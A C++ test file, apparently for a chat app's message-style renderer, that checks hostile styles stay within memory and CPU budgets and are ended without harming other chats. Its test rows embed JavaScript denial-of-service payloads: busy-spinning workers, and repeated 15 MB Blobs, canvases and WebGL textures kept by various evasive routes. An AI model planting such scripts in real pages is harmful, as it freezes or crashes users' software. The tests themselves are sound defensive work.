             "const spin = URL.createObjectURL(new Blob(['onmessage = () => {"
             " const end = Date.now() + 1800; while (Date.now() < end) {} };']));"
             " const workers = []; for (let i = 0; i < 8; ++i) workers.push(new Worker(spin));"
             " new MutationObserver(() => workers.forEach(w => w.postMessage(0)))"
             ".observe(document.getElementById('Chat'), {childList: true, subtree: true});");
       },
       HostileOutcome::chat, 0, 3, 1500},
      // A Blob of 15 MB made and kept after each update, at a message a second; and the same
      // made where the door may be missed: in a frame of the page's own without a document of
      // its own, and read from a response.
      {"ABlobAfterEachUpdate",
       [] { return hostileFooter(hostileBlobAfterEachUpdate("new Blob([chunk()])")); },
       HostileOutcome::notice, 0, 3, 1000},
      {"ABlobOfAnEmptyFrameAfterEachUpdate",
       [] {
         return hostileFooter(
             QByteArray(hostileEmptyFrame) +
             hostileBlobAfterEachUpdate("new frame.contentWindow.Blob([chunk()])"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      {"AResponseReadAsABlobAfterEachUpdate",
       [] {
         return hostileFooter(
             hostileBlobAfterEachUpdate("new Response(chunk()).blob().then(b => kept.push(b))"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      // The same made in a frame reached by its index alone, once it was given an empty document
      // anew: opened again (with a frame written into it; where the opening is refused, the frame
      // is put in by hand), or navigated to one again.
      {"ABlobOfAFrameOpenedAnewAfterEachUpdate",
       [] {
         return hostileFooter(
             QByteArray(hostileEmptyFrame) +
             " const at = window.length - 1; const opened = frame.contentDocument; opened.open();"
             " opened.write('<iframe></iframe>'); opened.close(); if (!window[at][0])"
             " opened.documentElement.appendChild(opened.createElement('iframe'));" +
             hostileBlobAfterEachUpdate("new window[at][0].Blob([chunk()])"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      {"ABlobOfAFrameEmptiedAgainAfterEachUpdate",
       [] {
         return hostileFooter(QByteArray(hostileEmptyFrame) +
                              " const at = window.length - 1; frame.src = 'about:blank';" +
                              hostileBlobAfterEachUpdate("new window[at].Blob([chunk()])"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      // The same made in a worker, told of each update: the worker is refused.
      {"AWorkersBlobAfterEachUpdate",
       [] {
         return hostileFooter(
             "const worker = new Worker(URL.createObjectURL(new Blob(['const kept = [];"
             " onmessage = () => kept.push(new Blob([new Uint8Array(15e6).fill(7)]));'])));" +
             hostileAfterEachUpdate("worker.postMessage(0);"));
       },
       HostileOutcome::chat, 0, 3, 1000},
      // 15 MB given back only when the page's process ends, after each update, however the page
      // keeps it: read as a Blob by XMLHttpRequest (refused), posted on a port nobody reads,
      // kept by an object address alone, the files of a form read from a response, or made in
      // the realm of a window the page opened (none).
      {"XMLHttpRequestBlobsAfterEachUpdate",
       [] {
         return hostileFooter(
             "const kept = []; const address = 'data:application/octet-stream;base64,' +"
             " 'AAAA'.repeat(5e6);" +
             hostileAfterEachUpdate("const request = new XMLHttpRequest(); request.open('GET',"
                                    " address); request.responseType = 'blob'; request.onload ="
                                    " () => kept.push(request.response); request.send();"));
       },
       HostileOutcome::chat, 0, 3, 1000},
      {"BlobsPostedOnAnUnreadPortAfterEachUpdate",
       [] {
         return hostileFooter(
             "const channel = new MessageChannel();" +
             hostileAfterEachUpdate(
                 "channel.port1.postMessage(new Blob([new Uint8Array(15e6).fill(7)]));"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      {"BlobsKeptByObjectAddressesAfterEachUpdate",
       [] {
         return hostileFooter(hostileAfterEachUpdate(
             "URL.createObjectURL(new Blob([new Uint8Array(15e6).fill(7)]));"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      {"FormFilesReadFromAResponseAfterEachUpdate",
       [] {
         return hostileFooter(
             "const kept = []; const text = new TextEncoder(); const body = new Blob([text.encode("
             "'--b\\r\\nContent-Disposition: form-data; name=\"f\"; filename=\"f\"\\r\\n\\r\\n'),"
             " new Uint8Array(15e6).fill(120), text.encode('\\r\\n--b--\\r\\n')]);" +
             hostileAfterEachUpdate("new Response(body, {headers: {'Content-Type':"
                                    " 'multipart/form-data; boundary=b'}}).formData()"
                                    ".then((form) => kept.push(form));"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      {"BlobsOfAPopupsRealmAfterEachUpdate",
       [] {
         return hostileFooter(
             "const kept = []; let popup = window.open('');"
             " addEventListener('mousedown', () => { popup = popup || window.open(''); }, true);" +
             hostileAfterEachUpdate(
                 "if (popup) kept.push(new popup.Blob([new Uint8Array(15e6).fill(7)]));"));
       },
       HostileOutcome::chat, 0, 3, 1000},
      // Lines shaped as the door's reports, without its token (none, guesses, the door's own
      // mark): claiming much, they end nothing; claiming nothing beside a Blob after each update,
      // they excuse nothing.
      {"ForgedBlobReportsClaimingMuch",
       [] { return hostileFooter(hostileForgedBlobReports("999999999999")); }, HostileOutcome::chat,
       0, 3, 1000},
      {"ForgedBlobReportsBesideABlobAfterEachUpdate",
       [] {
         return hostileFooter(hostileForgedBlobReports("0") +
                              hostileBlobAfterEachUpdate("new Blob([chunk()])"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      // 256 MB of canvases drawn and kept in the page after each update, and as much of WebGL's
      // textures where the page is given WebGL: counted in the page's process, also where the
      // engine draws with OpenGL (which would keep them in the app's).
      {"CanvasesDrawnAfterEachUpdate",
       [] {
         return hostileFooter(
             "const kept = []; const noise = new ImageData(new Uint8ClampedArray(4096 * 4096 * 4)"
             ".map((_, i) => i * 7919 % 251), 4096, 4096);" +
             hostileAfterEachUpdate(
                 "for (let i = 0; i < 4; ++i) { const canvas = document.body.appendChild("
                 "document.createElement('canvas')); canvas.width = canvas.height = 4096;"
                 " canvas.style.width = '16px'; canvas.getContext('2d').putImageData(noise, 0, 0);"
                 " kept.push(canvas); }"));
       },
       HostileOutcome::notice, 0, 3, 1000},
      {"CanvasWebGLTexturesAfterEachUpdate",
       [] {
         return hostileFooter(
             "const kept = []; const gl = document.body.appendChild("
             "document.createElement('canvas')).getContext('webgl'); const pixels = new"
             " Uint8Array(4096 * 4096 * 4).fill(7);" +
             hostileAfterEachUpdate(
                 "if (!gl) return; for (let i = 0; i < 4; ++i) {"
                 " const texture = gl.createTexture(); gl.bindTexture(gl.TEXTURE_2D, texture);"
                 " gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, 4096, 4096, 0, gl.RGBA,"
                 " gl.UNSIGNED_BYTE, pixels); kept.push(texture); } gl.finish();"));
       },
       HostileOutcome::chat, 0, 3, 1000},
  };
  return rows;
}

// Messages first … first + count - 1 of chat, whose text names the chat.
QList<Message> hostileMessages(const QString &chat, int count, int first = 1) {
  QList<Message> messages = minimalTranscriptMessages(count, first);
  for (Message &message : messages)
    message.text = QStringLiteral("said in %1, message %2").arg(chat, message.id);
  return messages;
}

// Makes each of messages one of the app's video stickers.
void hostileStickers(QList<Message> &messages) {
  for (Message &message : messages) {
    message.mediaKind = MessageMediaKind::sticker;
    message.stickerFormat = StickerFormat::video;
    message.mediaPath =
        QStringLiteral(QUORVEX_SOURCE_DIR "/tests/transcript/fixtures/sticker.webm");
  }
}

// The hostile chat's messages for row: stickers where it asks for them.
QList<Message> hostileRowMessages(const HostileStyleRow &row, const QString &chat, int count,
                                  int first = 1) {
  QList<Message> messages = hostileMessages(chat, count, first);
  if (row.stickers)
    hostileStickers(messages);
  return messages;
}

// What the test saw of the hostile page's process.
struct HostileProcessFigures {
  qint64 emptyBytes = 0;
  qint64 peakBytes = 0;
  // The longest the process stayed over the watch's budget, and the longest a change of the
  // view waited for the page (less the page's wait for a processor).
  qint64 longestOverBudgetMs = 0;
  qint64 longestHungMs = 0;
  // The most the processes ran beyond the watch's allowance over its window, and the longest
  // they stayed over their share.
  qint64 peakShareExcessNs = 0;
  qint64 longestOverShareMs = 0;
  // From the moment a process went over its budget or stopped answering to its end, the longest.
  qint64 longestToEndMs = 0;
  int ends = 0;
  // The app's own memory above its level before the hostile view was made: the most, and the
  // longest it stayed over the budget of what a page may make the app hold (by what the app's
  // threads ran meanwhile).
  qint64 appPeakBytes = 0;
  qint64 appLongestOverBudgetMs = 0;
};

// Styles written for a test, and views that show them.
class HostileStyleFixture : public ::testing::Test {
protected:
  // Writes a style of these files into its own folder and reads it as the application does.
  AdiumMessageStyle writeStyle(const QString &name, const HostileFiles &files) {
    const std::optional<AdiumMessageStyle> read = messagestylefixture::writeStyle(
        folder.filePath(name + QStringLiteral(".quorvexview")), name, hostileTemplate, files);
    EXPECT_TRUE(read.has_value());
    return read.value_or(AdiumMessageStyle{});
  }
  static TranscriptViewInput chatInput(const QString &chat, const QString &style,
                                       const QString &selection, int messages) {
    TranscriptViewInput input;
    input.page.chat.id = chat;
    input.page.chat.title = chat;
    input.page.chat.messages = hostileMessages(chat, messages);
    input.page.style = style;
    input.page.storedSelection = selection;
    return input;
  }
  static std::unique_ptr<WebMessageTranscriptView> show(TranscriptPageWriter writer,
                                                        const TranscriptViewInput &input) {
    auto view =
        std::make_unique<WebMessageTranscriptView>(std::move(writer), input, TranscriptCallbacks{});
    view->resize(400, 300);
    view->show();
    return view;
  }
  // A view showing the first chat (three messages) in style, once it has settled.
  static std::unique_ptr<WebMessageTranscriptView> showSettled(const AdiumMessageStyle &style) {
    auto view = show(messagestylefixture::installedStyleWriter(style),
                     chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"),
                               messagestylefixture::selection(style), 3));
    EXPECT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
    return view;
  }
  // The chat tg:1 (input) of a style (selection) whose page hangs in that chat alone, shown.
  std::unique_ptr<WebMessageTranscriptView> showHangingChat(TranscriptViewInput &input,
                                                            QString &selection) {
    const AdiumMessageStyle style =
        writeStyle(QStringLiteral("HangsInTheFirstChat"), hostileHangsInTheFirstChat());
    selection = messagestylefixture::selection(style);
    input = chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"), selection, 3);
    return show(messagestylefixture::installedStyleWriter(style), input);
  }
  // What a page that is not hung shows (a settled one, or the app's notice), however long a loaded
  // machine keeps its process from answering.
  static bool shows(WebMessageTranscriptView &view, const QString &messageID) {
    return runInPage(view.page(),
                     QStringLiteral("!!document.getElementById('m-%1')").arg(messageID), 0,
                     hostileSettleMs)
        .toBool();
  }
  static QString bodyText(WebMessageTranscriptView &view) {
    return runInPage(view.page(), QStringLiteral("document.body ? document.body.innerText : ''"), 0,
                     hostileSettleMs)
        .toString();
  }

  QTemporaryDir folder;
};

class HostileStyle : public HostileStyleFixture,
                     public ::testing::WithParamInterface<HostileStyleRow> {
protected:
  void TearDown() override {
    hostile.reset();
    builtIn.reset();
    otherChat.reset();
  }

  // Runs the event loop until done holds or timeoutMs passes, reading the hostile page's
  // process as it goes and noting the main thread's own work in each turn. Turns while the view
  // is made (until its first page has loaded, at most hostileProcessStartMs) are kept apart; a
  // process started anew after an end counts as any other turn.
  bool watchUntil(const std::function<bool()> &done, int timeoutMs) {
    QEventLoop loop;
    QTimer beat;
    beat.setInterval(0);
    QElapsedTimer elapsed;
    elapsed.start();
    QElapsedTimer sampled;
    sampled.start();
    qint64 last = testsupport::threadWorkNs();
    bool over = false;
    QObject::connect(&beat, &QTimer::timeout, [&] {
      const qint64 workMs = (testsupport::threadWorkNs() - last) / 1'000'000;
      if (sampled.elapsed() >= hostileSampleMs) {
        sampled.restart();
        sample();
      }
      if (hostile && hostile->recoveryAttempts() > attemptsSeen)
        noteEnd();
      if (hostile)
        attemptsSeen = hostile->recoveryAttempts();
      if (startingSince && (clock.elapsed() - *startingSince > hostileProcessStartMs ||
                            (hostile && hostile->isSettled())))
        startingSince.reset();
      qint64 &longest = startingSince ? longestStartTurnMs : longestTurnMs;
      longest = std::max(longest, workMs);
      over = done();
      last = testsupport::threadWorkNs();
      if (over || elapsed.elapsed() > timeoutMs)
        loop.quit();
    });
    beat.start();
    loop.exec();
    return over;
  }

  // The hostile page was ended: how long after it went over its budget or stopped answering.
  void noteEnd() {
    const qint64 now = clock.elapsed();
    ++figures.ends;
    const qint64 since =
        troubleSince.value_or(std::min(overBudgetSince.value_or(now), hungSince.value_or(now)));
    figures.longestToEndMs = std::max(figures.longestToEndMs, now - since);
    overBudgetSince.reset();
    hungSince.reset();
    troubleSince.reset();
  }

  // One reading of the hostile page's process: its memory, how long it was over its budget and
  // how long the view has been waiting for it.
  void sample() {
    const qint64 now = clock.elapsed();
    const qint64 pid = hostile->page().renderProcessPid();
    if (pid != sampledPid) {
      // The process went, or a new one came: its start is not the page's doing. What went wrong
      // in the one that went is kept for its end.
      if (overBudgetSince || overShareSince || hungSince)
        troubleSince = std::min(
            {overBudgetSince.value_or(now), overShareSince.value_or(now), hungSince.value_or(now)});
      sampledPid = pid;
      overBudgetSince.reset();
      overShareSince.reset();
      runSamples.clear();
      hungSince.reset();
    }
    const std::optional<RenderProcessUse> app =
        RenderProcessUse::read(QCoreApplication::applicationPid());
    sampleApp(app);
    const std::optional<RenderProcessUse> use = RenderProcessUse::read(pid);
    if (!use)
      return;
    figures.peakBytes = std::max(figures.peakBytes, use->privateBytes);
    noteOver(use->privateBytes > RenderProcessWatch::memoryBudgetBytes, now, overBudgetSince,
             figures.longestOverBudgetMs);
    sampleShare(now, *use);
    const bool waiting = !hostile->isSettled() && hostile->recoveryAttempts() < 2;
    if (!waiting) {
      hungSince.reset();
      return;
    }
    if (!hungSince) {
      hungSince = now;
      hungSinceMainRunNs = use->mainThreadRunNs;
    }
    // Hung means stuck: what the page's main thread ran while the view waited for it. A page
    // starved of processors, by the machine or by its own workers, is slow (and its workers are
    // the busy count's).
    figures.longestHungMs =
        std::max(figures.longestHungMs, (use->mainThreadRunNs - hungSinceMainRunNs) / 1'000'000);
  }

  // What the page's processes ran over the watch's window beyond its allowance, from their
  // processor time: over the watch's limit, they are over their share until the page is ended.
  void sampleShare(qint64 now, const RenderProcessUse &use) {
    runSamples.append({now, use.processRunNs});
    while (runSamples.first().first < now - RenderProcessWatch::busyWindowMs)
      runSamples.removeFirst();
    const auto [fromMs, fromRunNs] = runSamples.first();
    const qint64 excessNs = use.processRunNs - fromRunNs -
                            (now - fromMs) * 1000 * RenderProcessWatch::busyAllowedPermille;
    figures.peakShareExcessNs = std::max(figures.peakShareExcessNs, excessNs);
    noteOver(excessNs >=
                 qint64(RenderProcessWatch::busyExcessMs) * 1'000'000 + hostileOverShareSlackNs,
             now, overShareSince, figures.longestOverShareMs);
  }

  // Whether the process is over a bound at now: since when, and the longest it stayed so. A
  // process that was ended comes back under the bound (gives its memory back, stops running)
  // before its end is reported: when it went over is kept for its end.
  void noteOver(bool over, qint64 now, std::optional<qint64> &since, qint64 &longest) {
    if (over) {
      since = since.value_or(now);
      longest = std::max(longest, now - *since);
      return;
    }
    if (since)
      troubleSince = *since;
    since.reset();
  }

  // The app's own memory, against its level before the hostile view was made. How long it stays
  // over the budget is what the app's threads ran meanwhile: ending the page and giving back what
  // it held is the app's work, which a busy machine slows by the clock, not by that.
  void sampleApp(const std::optional<RenderProcessUse> &app) {
    if (!app || !appBaselineBytes)
      return;
    const qint64 above = app->privateBytes - *appBaselineBytes;
    figures.appPeakBytes = std::max(figures.appPeakBytes, above);
    if (above > RenderProcessWatch::appMemoryBudgetBytes) {
      appOverBudgetSince = appOverBudgetSince.value_or(app->processRunNs);
      figures.appLongestOverBudgetMs = std::max(
          figures.appLongestOverBudgetMs, (app->processRunNs - *appOverBudgetSince) / 1'000'000);
    } else {
      appOverBudgetSince.reset();
    }
  }

  // Sends a new message to the built-in page and the other chat, and waits until both show it:
  // however slow a busy machine makes them, they show it in pages of their own, never ended or
  // loaded again. The wait is bounded only to end a hang.
  void bystandersTakeAMessage(int id) {
    for (auto *view : {builtIn.get(), otherChat.get()}) {
      TranscriptViewInput input = view == builtIn.get() ? builtInInput : otherChatInput;
      input.page.chat.messages += hostileMessages(input.page.chat.id, 1, id);
      (view == builtIn.get() ? builtInInput : otherChatInput) = input;
      view->setInput(input, {});
    }
    const bool settled = watchUntil(
        [this] { return builtIn->isSettled() && otherChat->isSettled(); }, hostileEndsWaitMs);
    ASSERT_TRUE(settled) << "the other pages stopped showing their messages";
    EXPECT_TRUE(shows(*builtIn, QString::number(id)));
    EXPECT_TRUE(shows(*otherChat, QString::number(id)));
    for (auto *view : {builtIn.get(), otherChat.get()}) {
      EXPECT_EQ(view->recoveryAttempts(), 0);
      EXPECT_NE(view->page().renderProcessPid(), hostile->page().renderProcessPid());
    }
  }

  // The hostile page has done what it does with one change: it answered, was ended, or shows
  // the notice.
  bool hostileDone(int attemptsBefore) {
    return hostile->isSettled() || hostile->recoveryAttempts() != attemptsBefore;
  }

  QElapsedTimer clock;
  // The most main-thread work of a turn, apart from those while the hostile view is made, and
  // of those.
  qint64 longestTurnMs = 0;
  qint64 longestStartTurnMs = 0;
  std::optional<qint64> startingSince;
  int attemptsSeen = 0;
  HostileProcessFigures figures;
  qint64 sampledPid = 0;
  std::optional<qint64> overBudgetSince;
  std::optional<qint64> overShareSince;
  // What the process had run, by when it was read, over the watch's window.
  QList<std::pair<qint64, qint64>> runSamples;
  std::optional<qint64> hungSince;
  std::optional<qint64> troubleSince;
  qint64 hungSinceMainRunNs = 0;
  std::optional<qint64> appBaselineBytes;
  // What the app's threads had run when it went over.
  std::optional<qint64> appOverBudgetSince;
  TranscriptViewInput builtInInput;
  TranscriptViewInput otherChatInput;
  std::unique_ptr<WebMessageTranscriptView> builtIn;
  std::unique_ptr<WebMessageTranscriptView> otherChat;
  std::unique_ptr<WebMessageTranscriptView> hostile;
};

TEST_P(HostileStyle, StaysWithinItsBudgetAndTakesNoOtherPageDown) {
  const HostileStyleRow &row = GetParam();
  clock.start();
  const AdiumMessageStyle plain = writeStyle(QStringLiteral("Plain"), {});
  const AdiumMessageStyle style = writeStyle(QStringLiteral("Hostile"), row.files());
  if (row.datedAhead) {
    const QDateTime ahead = QDateTime::currentDateTime().addDays(1);
    QDirIterator files(style.url, QDir::Files, QDirIterator::Subdirectories);
    while (files.hasNext()) {
      QFile file(files.next());
      ASSERT_TRUE(file.open(QIODevice::ReadWrite));
      ASSERT_TRUE(file.setFileTime(ahead, QFileDevice::FileModificationTime));
    }
  }

  // The other chat in a harmless installed style, first empty: its process is the empty page
  // the budget is measured from.
  otherChatInput = chatInput(QStringLiteral("tg:2"), QStringLiteral("adiumMessageStyle"),
                             messagestylefixture::selection(plain), 0);
  otherChat = show(messagestylefixture::installedStyleWriter(plain), otherChatInput);
  ASSERT_TRUE(testsupport::waitUntil([this] { return otherChat->isSettled(); }, hostileSettleMs));
  QTest::qWait(500);
  const std::optional<RenderProcessUse> empty =
      RenderProcessUse::read(otherChat->page().renderProcessPid());
  ASSERT_TRUE(empty.has_value());
  figures.emptyBytes = empty->privateBytes;
  EXPECT_LE(RenderProcessWatch::memoryBudgetBytes, figures.emptyBytes + hostileAboveEmptyBytes);
  otherChatInput.page.chat.messages = hostileMessages(QStringLiteral("tg:2"), 3);
  otherChat->setInput(otherChatInput, {});

  builtInInput = chatInput(QStringLiteral("tg:3"), QStringLiteral("nightShiftMoonstone"), {}, 3);
  builtIn = show(BuiltInTranscriptPageWriter::writer(), builtInInput);
  ASSERT_TRUE(testsupport::waitUntil(
      [this] { return builtIn->isSettled() && otherChat->isSettled(); }, hostileSettleMs));

  // The hostile chat; the view's creation is left out of the main thread's turns.
  TranscriptViewInput input = chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"),
                                        messagestylefixture::selection(style), row.messages);
  input.page.chat.messages = hostileRowMessages(row, input.page.chat.id, row.messages);
  if (const auto app = RenderProcessUse::read(QCoreApplication::applicationPid()))
    appBaselineBytes = app->privateBytes;
  hostile = show(messagestylefixture::installedStyleWriter(style), input);
  startingSince = clock.elapsed();
  int nextID = row.messages + 1;
  bystandersTakeAMessage(nextID);
  watchUntil([this] { return hostileDone(0); }, hostileSettleMs);

  for (int update = 0; update < hostileUpdates && hostile->recoveryAttempts() < 2; ++update) {
    const int attempts = hostile->recoveryAttempts();
    input.page.chat.messages += hostileRowMessages(row, input.page.chat.id, 1, ++nextID);
    // The view's own work for the change is a turn of the event loop as any other.
    const qint64 changeStart = testsupport::threadWorkNs();
    hostile->setInput(input, {});
    longestTurnMs =
        std::max(longestTurnMs, (testsupport::threadWorkNs() - changeStart) / 1'000'000);
    bystandersTakeAMessage(nextID);
    watchUntil([&] { return hostileDone(attempts); }, hostileSettleMs);
    // Ended once: the page is loaded again, and the next update goes to it.
    if (hostile->recoveryAttempts() != attempts)
      watchUntil([this] { return hostile->isSettled() || hostile->recoveryAttempts() >= 2; },
                 hostileSettleMs);
  }
  const bool overItsShare = row.outcome == HostileOutcome::noticeOnceOverItsShare;
  bool noticed = row.outcome == HostileOutcome::notice;
  if (noticed || overItsShare) {
    // A page that hangs between updates is found by the watch's own asking. A chat that takes
    // messages meanwhile takes them as a reader's does.
    QTimer messages;
    QObject::connect(&messages, &QTimer::timeout, [&] {
      input.page.chat.messages += hostileRowMessages(row, input.page.chat.id, 1, ++nextID);
      hostile->setInput(input, {});
    });
    if (row.messageEveryMs > 0)
      messages.start(row.messageEveryMs);
    const bool ended =
        watchUntil([this] { return hostile->recoveryAttempts() >= 2; }, hostileEndsWaitMs);
    messages.stop();
    // A page held within its share is checked by how long it was over it, below.
    if (!overItsShare) {
      ASSERT_TRUE(ended);
    }
    noticed = ended;
    if (noticed) {
      ASSERT_TRUE(testsupport::waitUntil(
          [this] { return bodyText(*hostile).contains(u"stopped responding"); }, hostileSettleMs));
    }
  }
  const QString shown = bodyText(*hostile);
  if (noticed) {
    EXPECT_EQ(hostile->recoveryAttempts(), 2);
    EXPECT_TRUE(shown.contains(u"stopped responding")) << shown.toStdString();
  } else if (!overItsShare) {
    EXPECT_EQ(hostile->recoveryAttempts(), 0);
    EXPECT_EQ(figures.ends, 0);
    ASSERT_TRUE(hostile->isSettled());
    EXPECT_TRUE(shows(*hostile, QString::number(nextID)));
  }
  EXPECT_FALSE(shown.trimmed().isEmpty());

  // Chats one after the other in the same view: each page starts with nothing an earlier one
  // stored. The main thread's work for each switch, until the page shows the chat, is noted.
  QList<double> switchWorkMs;
  for (int round = 0; round < row.chatSwitches; ++round) {
    SCOPED_TRACE(round);
    input = chatInput(QStringLiteral("tg:%1").arg(10 + round), QStringLiteral("adiumMessageStyle"),
                      messagestylefixture::selection(style), 2);
    const qint64 before = testsupport::threadWorkNs();
    hostile->setInput(input, {});
    longestTurnMs = std::max(longestTurnMs, (testsupport::threadWorkNs() - before) / 1'000'000);
    ASSERT_TRUE(watchUntil([this] { return hostile->isSettled(); }, hostileSettleMs));
    switchWorkMs << double(testsupport::threadWorkNs() - before) / 1e6;
    ASSERT_TRUE(watchUntil(
        [this] {
          return runInPage(hostile->page(), QStringLiteral("document.getElementById('found')"
                                                           "?.dataset.done === '1'"))
              .toBool();
        },
        hostileSettleMs));
    EXPECT_EQ(runInPage(hostile->page(), QStringLiteral("document.getElementById('found')"
                                                        ".textContent"))
                  .toString(),
              "");
    EXPECT_TRUE(bodyText(*hostile).contains(QStringLiteral("said in tg:%1").arg(10 + round)));
  }

  if (!switchWorkMs.isEmpty()) {
    std::sort(switchWorkMs.begin(), switchWorkMs.end());
    std::printf("%s: a chat switch takes %.1f ms of main-thread work (median of %lld)\n", row.name,
                switchWorkMs[switchWorkMs.size() / 2], static_cast<long long>(switchWorkMs.size()));
  }
  std::printf(
      "%s: peak %.0f MB above an empty page (%.0f MB), over the budget at most %lld ms,"
      " %.1f s run beyond the processors' allowance over a window at most (limit %d s),"
      " over that share at most %lld ms,"
      " hung at most %lld ms, ended %d times, at most %lld ms after going wrong;"
      " longest main-thread turn %lld ms of work (%lld ms while the view was made);"
      " the app held at most %.0f MB more, over its budget for at most %lld ms of its run\n",
      row.name, double(figures.peakBytes - figures.emptyBytes) / hostileMiB,
      double(figures.emptyBytes) / hostileMiB, static_cast<long long>(figures.longestOverBudgetMs),
      double(figures.peakShareExcessNs) / 1e9, RenderProcessWatch::busyExcessMs / 1000,
      static_cast<long long>(figures.longestOverShareMs),
      static_cast<long long>(figures.longestHungMs), figures.ends,
      static_cast<long long>(figures.longestToEndMs), static_cast<long long>(longestTurnMs),
      static_cast<long long>(longestStartTurnMs), double(figures.appPeakBytes) / hostileMiB,
      static_cast<long long>(figures.appLongestOverBudgetMs));
  EXPECT_LE(figures.longestOverBudgetMs, hostileOverBudgetMs);
  EXPECT_LE(figures.longestOverShareMs, hostileOverBudgetMs);
  EXPECT_LE(figures.peakBytes, RenderProcessWatch::memoryBudgetBytes + hostileOverBudgetBytes);
  EXPECT_LE(figures.longestHungMs, hostileHungMs);
  EXPECT_LE(figures.appLongestOverBudgetMs, hostileOverBudgetMs);
  EXPECT_LE(figures.appPeakBytes,
            RenderProcessWatch::appMemoryBudgetBytes + hostileOverBudgetBytes);
  EXPECT_LE(longestTurnMs, testsupport::longestTurnWorkMs);
}

INSTANTIATE_TEST_SUITE_P(Rows, HostileStyle, ::testing::ValuesIn(hostileStyleRows()),
                         [](const auto &each) { return std::string(each.param.name); });

// A page left while it hangs does not hold up what the view shows next in its place: another
// chat of the same style, whose page would go to the hung process, and the built-in page. Each
// shows well before the watch would have ended the hung page, and counts no crash of its own.
TEST_F(HostileStyleFixture, WhatTheViewShowsAfterAHungPageShowsAtOnce) {
  QString selection;
  TranscriptViewInput input;
  const std::unique_ptr<WebMessageTranscriptView> view = showHangingChat(input, selection);
  const TranscriptViewInput otherChat =
      chatInput(QStringLiteral("tg:2"), QStringLiteral("adiumMessageStyle"), selection, 3);
  TranscriptViewInput builtIn = otherChat;
  builtIn.page.style = QStringLiteral("nightShiftMoonstone");
  builtIn.page.storedSelection.clear();

  for (const TranscriptViewInput &next : {otherChat, builtIn}) {
    SCOPED_TRACE(next.page.style.toStdString());
    input.page.chat.messages = hostileMessages(QStringLiteral("tg:1"), 3);
    view->setInput(input, {});
    ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
    // An update the hung page never answers.
    QTest::qWait(500);
    input.page.chat.messages += hostileMessages(QStringLiteral("tg:1"), 1, 4);
    view->setInput(input, {});
    QTest::qWait(RenderProcessWatch::leftAnswerMs + 300);
    ASSERT_FALSE(view->isSettled());

    // The switch itself takes the hung process off the view: it ends it in the same turn, or
    // the next chat's page runs in another process. Nothing waits for the hung page's limits,
    // however long the machine then takes to start the next page.
    const QWebEnginePage *hungPage = &view->page();
    const qint64 hungPid = hungPage->renderProcessPid();
    bool hungEnded = false;
    const QMetaObject::Connection ending = QObject::connect(
        &view->processWatch(), &RenderProcessWatch::ended,
        [&](RenderProcessWatch::Reason, qint64 pid) { hungEnded = hungEnded || pid == hungPid; });
    QElapsedTimer shown;
    shown.start();
    view->setInput(next, {});
    QObject::disconnect(ending);
    EXPECT_TRUE(hungEnded || &view->page() != hungPage)
        << "the next chat was left to the hung page's process";
    ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
    // In a process of its own: nothing of it waits on the hung page's.
    if (!hungEnded) {
      EXPECT_NE(view->page().renderProcessPid(), hungPid);
    }
    std::printf("%s after a hung page: shown in %lld ms\n", qPrintable(next.page.style),
                static_cast<long long>(shown.elapsed()));
    EXPECT_TRUE(shows(*view, QStringLiteral("3")));
    EXPECT_TRUE(bodyText(*view).contains(u"said in tg:2"));
    EXPECT_EQ(view->recoveryAttempts(), 0);
  }
}

// A chat left half a second into its page's hang, well before the watch would find the page
// hung, is not held up by it: the next chat goes to a page of its own at once, and the process of
// the page left ends with the switch. The next chat shows, and counts no crash of its own.
TEST_F(HostileStyleFixture, AChatLeftEarlyInItsPagesHangIsNotHeldUp) {
  QString selection;
  TranscriptViewInput input;
  const std::unique_ptr<WebMessageTranscriptView> view = showHangingChat(input, selection);
  ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
  QTest::qWait(500);
  // An update the hung page never answers, and the chat left half a second later.
  input.page.chat.messages += hostileMessages(QStringLiteral("tg:1"), 1, 4);
  view->setInput(input, {});
  QTest::qWait(500);
  ASSERT_FALSE(view->isSettled());
  const qint64 hungPid = view->page().renderProcessPid();
  // Gone, or dead and not yet reaped.
  const auto hungProcessEnded = [hungPid] {
    const std::optional<char> state = testsupport::processState(hungPid);
    return !state || *state == 'Z';
  };
  QElapsedTimer left;
  left.start();
  const QWebEnginePage *hungPage = &view->page();
  view->setInput(
      chatInput(QStringLiteral("tg:2"), QStringLiteral("adiumMessageStyle"), selection, 3), {});
  EXPECT_NE(&view->page(), hungPage) << "the next chat was left to the hung page";
  ASSERT_TRUE(testsupport::waitUntil(hungProcessEnded, hostileEndsWaitMs))
      << "the hung process was never ended";
  const qint64 endedAfterMs = left.elapsed();
  ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
  std::printf("a chat left 0.5 s into its page's hang: the hung process ended %lld ms later, the"
              " next chat shown %lld ms later\n",
              static_cast<long long>(endedAfterMs), static_cast<long long>(left.elapsed()));
  // Not the answer limit of a new wait, begun with the next load.
  EXPECT_LT(endedAfterMs, RenderProcessWatch::answerMs);
  EXPECT_TRUE(shows(*view, QStringLiteral("3")));
  EXPECT_TRUE(bodyText(*view).contains(u"said in tg:2"));
  EXPECT_EQ(view->recoveryAttempts(), 0);
}

// What a style's page tries of what the engine refuses it, in a realm (a window of the page's),
// each attempt marked "reached" or "refused" once it has settled (an attempt still pending after
// 3 s of the page's time is refused: what it asked for never came).
constexpr auto hostileRefusedAttempts = R"JS(
(realm) => {
  const d = realm.document;
  const settled = (attempt) => Promise.race([
    new Promise((done) => { try { attempt(done); } catch (e) { done('refused'); } }),
    new Promise((done) => realm.setTimeout(() => done('refused'), 3000))]);
